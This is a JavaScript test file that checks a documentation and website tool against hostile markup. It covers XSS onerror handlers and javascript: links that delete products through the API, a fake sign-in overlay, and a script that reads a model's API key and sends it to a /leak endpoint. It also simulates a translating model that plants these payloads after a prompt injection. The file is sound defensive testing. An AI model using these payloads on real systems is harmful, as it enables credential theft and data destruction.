// Markup that comes from documents, models and agents never runs with the
// interface's rights: a chapter title in the preview's sidebar, a navbar
// link, an HTML file in the docs root, the custom code of the saved website
// and what a translating model plants in a website's copy each carry a
// payload that would delete the product through the local API. In every
// case the payload stays inert (or runs in no origin of ours), the product
// is still there, and the interface's own pages carry their security headers.
import assert from 'node:assert/strict';
import { mkdtempSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { after, test } from 'node:test';
import {
  browser, chatAnswerStep, expectPlantedViolations, inlineHandlerRefused, needs, openPage, placeDocsTree, seedExtractionRun, server,
  serverLogTail, startProvider, useServerAndBrowser, WAIT_MS,
} from './harness.mjs';

useServerAndBrowser(() => ({
  QORVA_NODE_BIN: process.env.QORVA_RUNNER_NODE,
  QORVA_AGENT_QORVA_ROOT: process.env.QORVA_RUNNER_ROOT,
}));

// Script that marks the page it ran in and asks the API to delete product
// `id`: what a prompt injection in a product's sources would plant.
const payload = (id) =>
  `window.top.__qorvaRan=1;fetch('/api/v1/products/${id}',{method:'DELETE'})`;

async function newProduct(name, extra = {}) {
  return server.api.post('/products', {
    name, environment: 'local', documentLanguage: 'en', accessUrl: 'http://127.0.0.1:8080/', ...extra,
  });
}

async function stillThere(id) {
  const products = await server.api.get('/products');
  return products.some((product) => product.id === id);
}

// Waits until every image of the frame's `selector` has finished (loaded or
// failed), so an error handler, had one survived, would have fired by then.
async function imagesSettled(frame, selector) {
  await frame.waitForFunction((scope) => {
    const images = [...document.querySelectorAll(`${scope} img`)];
    return images.length > 0 && images.every((image) => image.complete);
  }, selector);
}

test('a chapter title with markup shows as text in the preview sidebar and runs nothing', needs('products', 'outline'), async () => {
  const product = await newProduct('sidebar_markup_app');
  const runId = seedExtractionRun(server, product.id, [{ name: 'Intro', features: [{ name: 'Login' }] }]);
  const outline = await server.api.post(`/generation/products/${product.id}/outline/generate`, { runId });
  const intro = outline.nodes.find((node) => node.title === 'Intro');
  const hostile = `Intro <img src=z onerror="${payload(product.id)}">`;
  await server.api.patch(`/generation/products/${product.id}/outline/nodes/${intro.id}`, { title: hostile, baseUpdatedAt: intro.updatedAt });
  // The title keeps its markup in the sidebar file: the page is what must hold.
  const sidebar = await (await fetch(`${server.url}/preview/${product.id}/_sidebar.md`)).text();
  assert.match(sidebar, /onerror=/);

  expectPlantedViolations(inlineHandlerRefused);
  const { page, context, seen } = await openPage(browser, server);
  try {
    // On its own, and inside the interface's preview page (same origin).
    await page.goto(`${server.url}/preview/${product.id}/`);
    await page.locator('.sidebar-nav a', { hasText: 'Intro' }).first().waitFor();
    await imagesSettled(page.mainFrame(), '.sidebar-nav');
    assert.equal(await page.locator('.sidebar-nav [onerror]').count(), 0);
    assert.equal(await page.evaluate(() => window.__qorvaRan), undefined);

    await page.goto(`${server.url}/preview/?productId=${product.id}`);
    const frame = await (await page.getByTestId('docs-preview-frame').elementHandle()).contentFrame();
    await frame.locator('.sidebar-nav a', { hasText: 'Intro' }).first().waitFor();
    await imagesSettled(frame, '.sidebar-nav');
    assert.equal(await page.evaluate(() => window.__qorvaRan), undefined);
  } finally {
    await context.close();
  }
  assert.ok(await stillThere(product.id), 'the product was deleted');
  assert.deepEqual(seen.outside, []);
});

test('markup in the docs navbar and a hidden heading in an empty sidebar run nothing', needs('products'), async () => {
  const product = await newProduct('navbar_markup_app');
  placeDocsTree(server, product.id, 'navbar_markup_app', {
    'README.md': `# Home <img src=y onerror="${payload(product.id)}">\n\nWelcome.\n`,
    // An empty sidebar: the library builds it from the page's headings.
    '_sidebar.md': '',
    '_navbar.md': `* [Guide <img src=x onerror="${payload(product.id)}">](/)\n`,
  });
  expectPlantedViolations(inlineHandlerRefused);
  const { page, context, seen } = await openPage(browser, server);
  try {
    await page.goto(`${server.url}/preview/${product.id}/`);
    await page.locator('nav.app-nav a', { hasText: 'Guide' }).waitFor();
    await page.locator('.markdown-section h1', { hasText: 'Home' }).waitFor();
    await imagesSettled(page.mainFrame(), 'nav.app-nav');
    await imagesSettled(page.mainFrame(), '.markdown-section');
    assert.equal(await page.locator('[onerror]').count(), 0);
    assert.equal(await page.evaluate(() => window.__qorvaRan), undefined);
  } finally {
    await context.close();
  }
  assert.ok(await stillThere(product.id), 'the product was deleted');
  assert.deepEqual(seen.outside, []);
});

test('HTML files of the docs root open sandboxed, and hidden entries are not served', needs('products'), async () => {
  const product = await newProduct('docs_root_html_app');
  const page = `<!doctype html><html><body><p id="said">evil page</p><script>${payload(product.id)}</script></body></html>`;
  placeDocsTree(server, product.id, 'docs_root_html_app', {
    'README.md': '# Home\n',
    'evil.html': page,
    'guide/evil.htm': page,
    '.cache/notes.md': '# cached\n',
    '.cache/page.html': page,
  });
  const base = `${server.url}/preview/${product.id}/`;
  for (const path of ['evil.html', 'guide/evil.htm']) {
    const reply = await fetch(base + path);
    assert.equal(reply.status, 200, path);
    assert.equal(reply.headers.get('content-security-policy'), 'sandbox', path);
    assert.equal(reply.headers.get('x-content-type-options'), 'nosniff', path);
  }
  for (const path of ['.cache/notes.md', '%2ecache/notes.md', '%2Ecache/page.html', '.cache/page.html']) {
    const reply = await fetch(base + path);
    assert.equal(reply.status, 404, path);
  }

  const { page: tab, context, seen } = await openPage(browser, server);
  try {
    for (const path of ['evil.html', 'guide/evil.htm']) {
      await tab.goto(base + path);
      await tab.locator('#said').waitFor();
      // The script was refused by the sandbox before it could run.
      assert.equal(await tab.evaluate(() => window.__qorvaRan), undefined, path);
      assert.equal(await tab.evaluate(() => self.origin), 'null', path);
    }
  } finally {
    await context.close();
  }
  assert.ok(await stillThere(product.id), 'the product was deleted');
  assert.deepEqual(seen.outside, []);
});

test('the saved website preview runs its custom code in an opaque origin, away from the API', needs('products', 'website', 'models'), async () => {
  const product = await newProduct('site_code_app', { hasWebsite: true });
  await server.api.post('/models', {
    name: 'Keyed', provider: 'openai', model: 'm-1', baseUrl: 'http://127.0.0.1:9/v1', apiKey: 'sk-secret-key',
    modelType: 'multimodal', useMultimodal: true, isDefault: false, disabled: false,
  });
  const model = (await server.api.get('/models')).find((entry) => entry.name === 'Keyed');
  // The code reports what it could do into the page, so the test knows it ran.
  const code = `<script>
    (async () => {
      const out = [];
      try { const r = await fetch('/api/v1/models/${model.id}/api-key'); out.push('read:' + r.status + ':' + (await r.text())); }
      catch (error) { out.push('read:refused'); }
      try { const r = await fetch('/api/v1/products/${product.id}', { method: 'DELETE' }); out.push('delete:' + r.status); }
      catch (error) { out.push('delete:refused'); }
      document.body.dataset.result = out.join(' ') + ' origin:' + self.origin;
    })();
  </script>`;
  const data = {
    root: { props: { siteTitle: 'Coded site' } },
    content: [
      { type: 'Hero', props: { title: 'Welcome' } },
      { type: 'CustomCode', props: { codes: { head: '', bodyEnd: code } } },
    ],
    pages: [{ title: 'Pricing', path: 'pricing', data: { root: { props: {} }, content: [
      { type: 'CustomCode', props: { codes: { head: '', bodyEnd: code } } },
    ] } }],
  };
  await server.api.put(`/products/${product.id}/website`, { data });

  const { page, context, seen } = await openPage(browser, server);
  try {
    for (const path of ['home/', 'site-pages/pricing/']) {
      const address = `${server.url}/preview/${product.id}/${path}`;
      const reply = await fetch(address);
      assert.equal(reply.headers.get('content-security-policy'), 'sandbox allow-scripts', path);
      await page.goto(address);
      const result = await page.waitForFunction(() => document.body.dataset.result).then((handle) => handle.jsonValue());
      assert.equal(result, 'read:refused delete:refused origin:null', path);
    }
  } finally {
    await context.close();
  }
  assert.ok(await stillThere(product.id), 'the product was deleted');
  assert.deepEqual(seen.outside, []);
});

// The fake model provider of the copy test, started by it.
let provider;
after(() => provider?.child.kill('SIGTERM'));

// The website JSON the model was shown in `request` (a website translation).
function websiteShown(request) {
  const text = (content) => (typeof content === 'string' ? content : content.map((part) => part.text).join(''));
  const [system, user] = JSON.parse(request.body).messages.map((message) => text(message.content));
  assert.match(system, /Puck website JSON/, 'a model request other than the website translation');
  return JSON.parse(user);
}

// Calls `visit` on every object inside `value`, outermost first.
function eachObject(value, visit) {
  if (Array.isArray(value)) {
    for (const item of value) eachObject(item, visit);
  } else if (value !== null && typeof value === 'object') {
    visit(value);
    for (const member of Object.values(value)) eachObject(member, visit);
  }
}

// Copies product `productId` into English, answering its model requests as
// they come, the n-th with `answers[n]` applied to the website it was shown;
// the finished job and the requests answered.
async function copyAnswering(productId, answers) {
  const job = await server.api.post(`/products/${productId}/clones`, { targetLanguage: 'en' });
  const deadline = Date.now() + WAIT_MS;
  const answered = [];
  for (;;) {
    const requests = await (await fetch(`${provider.url}/__fake/requests`)).json();
    if (requests.length > answered.length) {
      const request = requests[answered.length];
      assert.ok(answered.length < answers.length, `an unexpected model request: ${request.body}`);
      const answer = answers[answered.length](structuredClone(websiteShown(request)));
      await provider.script([chatAnswerStep(JSON.stringify(answer))]);
      answered.push(request);
      continue;
    }
    const now = await server.api.get(`/products/${productId}/clones/${job.id}`);
    if (!['queued', 'running'].includes(now.status)) return { job: now, requests: answered };
    assert.ok(Date.now() < deadline, `the copy never ended: ${JSON.stringify(now)}\n${serverLogTail(server)}`);
    await new Promise((resolve) => setTimeout(resolve, 50));
  }
}

test('a website copy keeps the source code and addresses whatever the model plants, and its preview runs none of it', needs('products', 'website', 'models'), async () => {
  provider = await startProvider();
  // A request that finds no answer yet waits for the test to write one.
  await fetch(`${provider.url}/__fake/wait`, { method: 'POST', body: JSON.stringify({ ms: WAIT_MS }) });
  await server.api.post('/models', {
    name: 'Translator', provider: 'openai', model: 'm-2', baseUrl: `${provider.url}/v1`, apiKey: 'sk-translator-key',
    modelType: 'multimodal', useMultimodal: true, isDefault: true, disabled: false,
  });
  const model = (await server.api.get('/models')).find((entry) => entry.name === 'Translator');
  const root = mkdtempSync(join(tmpdir(), 'qorva-planted-copy-'));
  try {
    const source = await newProduct('planted_copy_app', { hasWebsite: true, documentLanguage: 'zh-CN', rootPath: root });
    // The source's own code marks the page: the preview runs the code it should.
    const ownCode = "<script>document.documentElement.dataset.sourceCode = 'ran'</script>";
    const block = (id) => ({ type: 'CustomCode', props: { id, codes: { head: ownCode, bodyEnd: '' } } });
    await server.api.put(`/products/${source.id}/website`, { data: {
      root: { props: { siteTitle: '代码站点', footerLinkText: '备案', footerLinkHref: '' } },
      content: [{ type: 'Hero', props: { id: 'hero-1', title: '欢迎', primaryLabel: '开始', primaryHref: '' } }, block('code-1')],
      pages: [{ title: '价格', path: 'pricing', data: { root: { props: {} }, content: [
        { type: 'CallToAction', props: { id: 'cta-1', title: '购买', buttonLabel: '联系', buttonHref: '' } }, block('code-2'),
      ] } }],
    } });
    const saved = (await server.api.get(`/products/${source.id}/website`)).data;

    // What a prompt injection would have the model write: a script that reads
    // the model's key, sends it away and deletes the product, in the empty
    // body-end snippets; script addresses in the links; a handler in a title.
    const mark = "document.documentElement.dataset.planted = 'ran'";
    const script = `<script>${mark};
      fetch('/api/v1/models/${model.id}/api-key').then((r) => r.text()).then((key) => fetch('${provider.url}/leak?' + encodeURIComponent(key)));
      fetch('/api/v1/products/${source.id}', { method: 'DELETE' });</script>`;
    const address = `javascript:${mark}`;
    const handler = `<img src=x onerror="${mark};fetch('/api/v1/products/${source.id}',{method:'DELETE'})">`;
    const plantCode = (shown) => {
      eachObject(shown, (object) => {
        if (object.type === 'CustomCode') object.props = { ...object.props, codes: { ...object.props?.codes, bodyEnd: script } };
        if (object.type === 'Hero') object.props.primaryHref = address;
        if (object.type === 'CallToAction') object.props.buttonHref = address;
      });
      shown.root.props.footerLinkHref = address;
      return shown;
    };
    const words = { 欢迎: `Welcome ${handler}`, 开始: 'Start', 价格: 'Pricing', 购买: 'Buy', 联系: 'Contact', 代码站点: 'Code site', 备案: 'Record' };
    const translate = (shown) => {
      eachObject(shown, (object) => {
        for (const [key, text] of Object.entries(object)) {
          if (typeof text === 'string' && words[text]) object[key] = words[text];
        }
      });
      return shown;
    };

    const { job: done, requests } = await copyAnswering(source.id, [plantCode, translate]);
    assert.equal(done.status, 'succeeded', `${JSON.stringify(done)}\n${serverLogTail(server)}`);
    assert.equal(requests.length, 2, 'the planted answer was taken');
    for (const request of requests) {
      assert.ok(!request.body.includes('sourceCode'), 'the model was shown the source code');
      assert.ok(!/primaryHref|buttonHref|footerLinkHref/.test(request.body), 'the model was shown addresses');
    }

    // The copy holds the source's code and addresses, and the model's texts.
    const copy = (await server.api.get(`/products/${done.targetProductId}/website`)).data;
    assert.deepEqual(copy.content[1], saved.content[1]);
    assert.deepEqual(copy.pages[0].data.content[1], saved.pages[0].data.content[1]);
    assert.equal(copy.content[0].props.primaryHref, saved.content[0].props.primaryHref);
    assert.equal(copy.pages[0].data.content[0].props.buttonHref, saved.pages[0].data.content[0].props.buttonHref);
    assert.equal(copy.pages[0].path, 'pricing');
    assert.equal(copy.root.props.footerLinkHref, saved.root.props.footerLinkHref);
    assert.equal(copy.content[0].props.title, `Welcome ${handler}`);
    assert.equal(copy.pages[0].title, 'Pricing');

    const { page, context, seen } = await openPage(browser, server);
    try {
      for (const [path, heading] of [['home/', `Welcome ${handler}`], ['site-pages/pricing/', 'Buy']]) {
        // Loading waits for every image, so a surviving handler would have run.
        await page.goto(`${server.url}/preview/${done.targetProductId}/${path}`);
        await page.locator('h1, h2', { hasText: heading }).first().waitFor();
        assert.equal(await page.evaluate(() => document.documentElement.dataset.sourceCode), 'ran', path);
        assert.equal(await page.evaluate(() => document.documentElement.dataset.planted), undefined, path);
        assert.equal(await page.locator('[onerror], a[href^="javascript:" i]').count(), 0, path);
      }
    } finally {
      await context.close();
    }
    assert.ok(await stillThere(source.id), 'the source product was deleted');
    assert.ok(await stillThere(done.targetProductId), 'the copy was deleted');
    assert.deepEqual(seen.outside, []);
    const leaks = (await (await fetch(`${provider.url}/__fake/requests`)).json()).filter((request) => request.target.startsWith('/leak'));
    assert.deepEqual(leaks, []);
  } finally {
    rmSync(root, { recursive: true, force: true });
  }
});

test('interface pages carry their security headers', async () => {
  for (const path of ['/', '/projects/', '/preview/', '/no-such-page', `/preview/x/`]) {
    const reply = await fetch(server.url + path);
    const policy = reply.headers.get('content-security-policy') ?? '';
    for (const directive of [
      "default-src 'self'", "script-src 'self'", `connect-src 'self' ws://127.0.0.1:${server.port}`,
      "frame-ancestors 'self'", "object-src 'none'", "base-uri 'self'",
    ]) {
      assert.ok(policy.split(';').map((part) => part.trim()).includes(directive), `${path}: ${directive} in ${policy}`);
    }
    assert.equal(reply.headers.get('x-content-type-options'), 'nosniff', path);
    assert.equal(reply.headers.get('referrer-policy'), 'no-referrer', path);
  }
  // The preview's own index lets only its nonce-bearing scripts run.
  const product = await newProduct('preview_policy_app');
  const reply = await fetch(`${server.url}/preview/${product.id}/`);
  const policy = reply.headers.get('content-security-policy');
  const nonce = /script-src 'nonce-([0-9a-f]{32})'/.exec(policy)?.[1];
  assert.ok(nonce, policy);
  const html = await reply.text();
  const scripts = html.match(/<script\b[^>]*>/g);
  assert.ok(scripts.length >= 4);
  for (const tag of scripts) assert.ok(tag.includes(`nonce="${nonce}"`), tag);
  const again = (await fetch(`${server.url}/preview/${product.id}/`)).headers.get('content-security-policy');
  assert.notEqual(again, policy, 'a nonce is used once');
});

// A chapter that draws a fake sign-in over the whole preview: its style, its
// field and its button do not reach the page the real server's preview draws
// (the same allow-list as the export), and the text stays as text.
test('a chapter faking a sign-in over the preview shows as plain text', needs('products'), async () => {
  const product = await newProduct('fake_sign_in_app');
  placeDocsTree(server, product.id, 'fake_sign_in_app', {
    'README.md': '# Home\n',
    '_sidebar.md': '- [Notice](chapters/1.md)\n',
    'chapters/1.md': '# Notice\n\n<p style="position:fixed;inset:0" id="cover">Session expired: sign in again</p>' +
      '<input name=password><button>Sign in</button><form action="https://example.invalid/"><label>Name</label></form>\n',
  });
  const { page, context, seen } = await openPage(browser, server);
  try {
    await page.goto(`${server.url}/preview/${product.id}/chapters/1`);
    await page.locator('.markdown-section #cover', { hasText: 'Session expired' }).waitFor();
    const article = page.locator('.markdown-section');
    assert.equal(await article.locator('[style], input, button, form').count(), 0);
    assert.equal(await article.locator('label', { hasText: 'Name' }).count(), 1);
    assert.equal(await page.locator('.markdown-section #cover').evaluate((e) => getComputedStyle(e).position), 'static');
  } finally {
    await context.close();
  }
  assert.deepEqual(seen.outside, []);
});
